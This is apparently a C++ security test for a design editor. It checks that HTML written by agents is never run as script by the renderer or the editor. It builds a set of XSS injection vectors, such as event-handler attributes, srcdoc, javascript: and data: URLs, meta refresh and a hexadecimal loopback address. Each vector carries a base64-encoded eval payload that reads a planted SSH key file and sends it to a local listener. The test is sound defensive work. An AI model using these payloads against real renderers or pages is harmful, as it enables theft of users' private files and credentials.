// Design HTML is written by agents, or copied by them from any page: the
// offscreen renderer (thumbnails, the agents' screenshots, picture exports)
// and the editor page must never run it as script. Each case below is one
// way HTML can carry script; its script reads a secret file planted in the
// test's home through file URLs and sends what it read, and a mark that it
// ran, to a listener on 127.0.0.1. The listener must hear nothing, and the
// renders still come out. Five cases carry no script: they only ask for a
// picture, a background and a new address on this machine over plain http,
// and a picture and a background on it over https.

#include <gtest/gtest.h>

#include <unistd.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <memory>
#include <span>
#include <string>
#include <vector>

#include "diseno_prueba.h"
#include "editor/gui/renderizador.h"
#include "esperar_bucle.h"
#include "pagina_prueba.h"
#include "plataforma/cripto.h"
#include "plataforma/gui/iniciar_gtk.h"
#include "plataforma/gui/web_vista.h"
#include "servidor_http_prueba.h"
#include "limites_render_prueba.h"

namespace sorvenia {
namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using nlohmann::json;

std::string enBase64(const std::string& texto) {
    return base64(std::span(reinterpret_cast<const std::uint8_t*>(texto.data()), texto.size()));
}

struct Ataque {
    const char* nombre;
    std::string html;
};

// The script every case tries to run: a mark, then the secret read two ways
// (a synchronous request and fetch) and sent on.
std::string guionAtaque(std::uint16_t puerto, const fs::path& secreto, int caso) {
    const std::string escucha = "http://127.0.0.1:" + std::to_string(puerto) + "/" + std::to_string(caso) + "/";
    const std::string archivo = "file://" + secreto.string();
    return "(function(){var s='" + escucha +
           "';new Image().src=s+'corrio';"
           "try{var x=new XMLHttpRequest();x.open('GET','" +
           archivo +
           "',false);x.send();"
           "new Image().src=s+'xhr?'+encodeURIComponent(x.responseText);}catch(e){}"
           "fetch('" +
           archivo +
           "').then(function(r){return r.text();}).then(function(t){"
           "fetch(s+'fetch',{method:'POST',body:t,mode:'no-cors'});}).catch(function(){});})()";
}

std::vector<Ataque> ataques(std::uint16_t puerto, const fs::path& secreto) {
    auto p = [&](int caso) { return "eval(atob('" + enBase64(guionAtaque(puerto, secreto, caso)) + "'))"; };
    const std::string lugar = "http://127.0.0.1:" + std::to_string(puerto);
    return {
        {"img onerror", "<img src=\"x\" onerror=\"" + p(1) + "\">"},
        {"svg onload", "<svg onload=\"" + p(2) + "\"></svg>"},
        {"script", "<script>" + p(3) + "</script>"},
        {"iframe srcdoc", "<iframe srcdoc=\"<script>" + p(4) + "</script>\"></iframe>"},
        {"details ontoggle", "<details open ontoggle=\"" + p(5) + "\"><summary>a</summary>b</details>"},
        {"svg animate onbegin",
         "<svg><animate attributeName=\"x\" from=\"0\" to=\"9\" dur=\"1s\" onbegin=\"" + p(6) + "\"></animate></svg>"},
        {"video source onerror", "<video><source src=\"x\" onerror=\"" + p(7) + "\"></video>"},
        {"body onload", "<body onload=\"" + p(8) + "\"><p>hola</p>"},
        {"input autofocus onfocus", "<input autofocus onfocus=\"" + p(9) + "\">"},
        {"iframe javascript:", "<iframe src=\"javascript:" + p(10) + "\"></iframe>"},
        {"object data html",
         "<object data=\"data:text/html;base64," + enBase64("<script>" + p(11) + "</script>") + "\"></object>"},
        {"embed svg", "<embed src=\"data:image/svg+xml;base64," +
                          enBase64("<svg xmlns=\"http://www.w3.org/2000/svg\" onload=\"" + p(12) + "\"/>") + "\">"},
        {"meta refresh javascript:", "<meta http-equiv=\"refresh\" content=\"0;url=javascript:" + p(13) + "\">"},
        {"link onerror", "<link rel=\"stylesheet\" href=\"x\" onerror=\"" + p(14) + "\">"},
        {"img loopback", "<img src=\"" + lugar + "/15/imagen\" style=\"width:10px;height:10px\">"},
        {"fondo loopback", "<div style=\"width:10px;height:10px;background:url(" + lugar + "/16/fondo)\"></div>"},
        {"meta refresh loopback", "<meta http-equiv=\"refresh\" content=\"0;url=" + lugar + "/17/ir\">"},
        // Over https the listener hears only a greeting, no request: what
        // counts is that no connection reaches it. The second host is
        // 127.0.0.1 written in hexadecimal.
        {"img https loopback",
         "<img src=\"https://127.0.0.1:" + std::to_string(puerto) + "/18/imagen\" style=\"width:10px;height:10px\">"},
        {"fondo https loopback hexadecimal", "<div style=\"width:10px;height:10px;background:url(https://0x7f.1:" +
                                                 std::to_string(puerto) + "/19/fondo)\"></div>"},
    };
}

class ContenidoAjenoTest : public ::testing::Test {
protected:
    static void SetUpTestSuite() { ASSERT_TRUE(iniciarGtk()) << "Hace falta una pantalla (xvfb-run)."; }

    void SetUp() override {
        carpeta_ = fs::temp_directory_path() / ("contenido-ajeno-" + std::to_string(::getpid()));
        fs::create_directories(carpeta_ / ".sorvenia-tarvel" / "ssh");
        secreto_ = carpeta_ / ".sorvenia-tarvel" / "ssh" / "id_ed25519";
        std::ofstream(secreto_) << "LLAVE-PRIVADA-DE-PRUEBA";
    }
    void TearDown() override { fs::remove_all(carpeta_); }

    // Lets whatever was sent reach the listener, then names every request
    // it heard.
    std::string oido() {
        prueba::pausa(1500);
        std::string lista;
        for (const auto& p : escucha_.peticiones()) lista += p.metodo + " " + p.ruta + "\n";
        return lista;
    }

    prueba::ServidorHTTPPrueba escucha_{
        [](const prueba::PeticionHTTP&) { return prueba::ServidorHTTPPrueba::respuesta(200, "", "text/plain"); }};
    fs::path carpeta_;
    fs::path secreto_;
};

TEST_F(ContenidoAjenoTest, ElRenderizadorNoEjecutaNadaDelDisenoNiLeeArchivos) {
    Renderizador r(prueba::limitesRenderHolgados());
    for (const auto& ataque : ataques(escucha_.puerto(), secreto_)) {
        const auto imagen = prueba::esperarTarea(r.png("<p>hola</p>" + ataque.html, 400, 300, 200, false), 40s);
        ASSERT_TRUE(imagen.has_value()) << ataque.nombre;
        EXPECT_TRUE(imagen->has_value()) << "sin imagen: " << ataque.nombre;
    }
    EXPECT_EQ(oido(), "");
    EXPECT_EQ(escucha_.conexiones(), 0U);
}

// The editor page shows each mesa in a frame that runs nothing and fetches
// nothing over plain http; the same cases, written by an agent's tool and
// loaded from a stored design.
TEST_F(ContenidoAjenoTest, ElEditorNoEjecutaNadaDelDiseno) {
    const fs::path editor = fs::path(SORVENIA_FUENTE) / "resources/editor";
    OpcionesWebVista opciones;
    opciones.inspeccionable = true;
    WebVista vista("tarvel", opciones);
    prueba::Buzon buzon(vista);
    vista.cargarPagina(editor / "tarvel" / "index.html", editor);
    ASSERT_NE(buzon.esperar("listo"), nullptr) << "La página no ha dicho «listo».";

    const auto casos = ataques(escucha_.puerto(), secreto_);
    json doc = prueba::disenoGuardado();
    std::string todos;
    for (const auto& ataque : casos) todos += ataque.html;
    doc["paginas"][0]["mesas"][0]["html"] = todos;
    const json carga = {{"doc", doc},
                        {"nombre", "Ajeno"},
                        {"ias", json::array()},
                        {"chats", json::array()},
                        {"fuentes", json::array()},
                        {"tarjetaAgentes", false},
                        {"integraciones", json::array()},
                        {"agentesConectados", json::array()}};
    prueba::llamarEnPagina(vista, "window.tarvel.cargar(dato); return true;", {{"dato", carga}});

    for (const auto& ataque : casos) {
        const json r = prueba::llamarEnPagina(
            vista, "return await window.tarvel.herramienta('escribir', {id: 'm2', modo: 'dentro', html: html});",
            {{"html", ataque.html}});
        EXPECT_TRUE(r.is_object()) << ataque.nombre << " → " << r.dump();
    }
    // Not a script's request, nor a picture or a background on this
    // machine: the canvas reaches no local service, as the rendered
    // pictures reach none.
    EXPECT_EQ(oido(), "");
    EXPECT_EQ(escucha_.conexiones(), 0U);
}

}  // namespace
}  // namespace sorvenia
